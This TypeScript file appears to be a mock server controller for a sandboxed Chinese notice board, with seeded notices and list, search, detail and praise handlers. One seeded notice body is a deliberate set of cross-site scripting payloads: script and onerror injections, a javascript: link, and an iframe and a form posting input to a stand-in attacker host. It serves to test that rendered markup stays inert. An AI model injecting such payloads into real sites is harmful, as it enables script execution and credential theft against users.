// index: the notice board (groups of notices, search, detail, praise).
import { text } from '../form.ts';
import { Raw, type Controller } from '../controller.ts';
import { memberById, slice, type State } from '../state.ts';
import { actor } from '../profiles.ts';

export interface NoticeRecord {
  id: number;
  /** The heading the notice is listed under. */
  group: string;
  title: string;
  create_time: number;
  /** The publisher, a member. */
  uid: number;
  content: string;
  browse: number;
  /** The praise the notice came with, before any member of the sandbox praised it. */
  praiseBefore: number;
  praisedBy: Set<number>;
}

// A careless or hostile editor's body: the words must show, nothing of the rest may run or load.
const HOSTILE_BODY =
  '<p>账号安全提醒：请勿向他人透露<b>短信验证码</b>。</p><script>window.__pwned=1</script><img src=x onerror="window.__pwned=1"><a href="javascript:window.__pwned=1">点我领取</a><iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="p"><button>提交</button></form><style>body{display:none}</style><div onclick="window.__pwned=1" style="position:fixed;inset:0">客服不会索要密码。</div>';

const DAY = 86400;

function seedNotices(now: number): NoticeRecord[] {
  // A time of publication: days before now, or a fixed Unix time for the notices of 2016.
  const n = (id: number, group: string, title: string, when: { daysAgo: number } | { at: number }, uid: number, content: string, browse: number, praiseBefore: number): NoticeRecord => ({
    id,
    group,
    title,
    create_time: 'at' in when ? when.at : now - when.daysAgo * DAY,
    uid,
    content,
    browse,
    praiseBefore,
    praisedBy: new Set(),
  });
  return [
    n(811, '系统公告', 'Nevaro平台服务升级公告', { daysAgo: 2 }, 1003, '<p>本周六凌晨 2:00 至 4:00 平台<b>升级维护</b>，期间暂停发布与支付。</p><ul><li>商城照常浏览</li><li>聊天不受影响</li></ul>', 128, 5),
    n(812, '系统公告', '账号安全提醒', { daysAgo: 5 }, 1003, HOSTILE_BODY, 64, 1),
    n(801, '2016', '2016年春节放假安排', { at: 1454119200 }, 1005, '<p>春节期间客服值班时间为每日 9:00 至 17:00。</p>', 356, 12),
    n(802, '2016', '2016年度优秀维修工作室评选', { at: 1451955600 }, 1005, '<p>评选结果将在<strong>公告栏</strong>公布，欢迎踊跃报名。</p>', 210, 3),
  ];
}

export const noticesOf = (state: State): NoticeRecord[] => slice(state, 'notices', () => seedNotices(Math.floor(Date.now() / 1000)));

/** A notice as the list rows carry it: the publisher's avatar path begins with "/". */
function row(state: State, n: NoticeRecord) {
  const m = memberById(state, n.uid);
  return { id: n.id, title: n.title, create_time: n.create_time, nickname: m?.nickname ?? '', head: m?.head ? `/${m.head}` : null };
}

/**
 * Notice groups as JSON text in the order the groups are first met, whatever their keys: a
 * heading of digits stays where the server put it in the text, as a real server's reply does.
 */
function groupsText(state: State, notices: NoticeRecord[]): string {
  const groups = new Map<string, unknown[]>();
  for (const n of notices) groups.set(n.group, [...(groups.get(n.group) ?? []), row(state, n)]);
  return `{${[...groups].map(([k, v]) => `${JSON.stringify(k)}:${JSON.stringify(v)}`).join(',')}}`;
}

const json = (body: string): Raw => new Raw(body, 'text/html; charset=utf-8');

export const notices: Controller = {
  notice_list(_form, state) {
    return json(`{"status":1,"data":{"notice_list":${groupsText(state, noticesOf(state))}}}`);
  },

  /** `sou` in a title; 0 when nothing is found (an empty text finds nothing). */
  notice_search(form, state) {
    const sou = text(form, 'sou').trim();
    const found = sou === '' ? [] : noticesOf(state).filter((n) => n.title.includes(sou));
    return found.length === 0 ? { status: 0, msg: '没有找到您要的内容' } : json(`{"status":1,"data":${groupsText(state, found)}}`);
  },

  /** Each reading counts once more. An id that names no notice answers an empty list. */
  notice_details(form, state) {
    const gid = text(form, 'gid');
    const n = /^\d+$/.test(gid) ? noticesOf(state).find((x) => x.id === Number(gid)) : undefined;
    if (!n) return { status: 1, data: [] };
    n.browse += 1;
    return { status: 1, data: [{ ...row(state, n), content: n.content, browse: n.browse, praise: n.praiseBefore + n.praisedBy.size }] };
  },

  /** Once per member (`uid`): 1 counted, 2 already; an unknown notice or member is refused. */
  praise(form, state) {
    const who = actor(state, text(form, 'uid'));
    if ('refusal' in who) return who.refusal;
    const gid = text(form, 'gid');
    const n = /^\d+$/.test(gid) ? noticesOf(state).find((x) => x.id === Number(gid)) : undefined;
    if (!n) return { status: 0, msg: '公告不存在' };
    if (n.praisedBy.has(who.member.uid)) return { status: 2 };
    n.praisedBy.add(who.member.uid);
    return { status: 1 };
  },
};
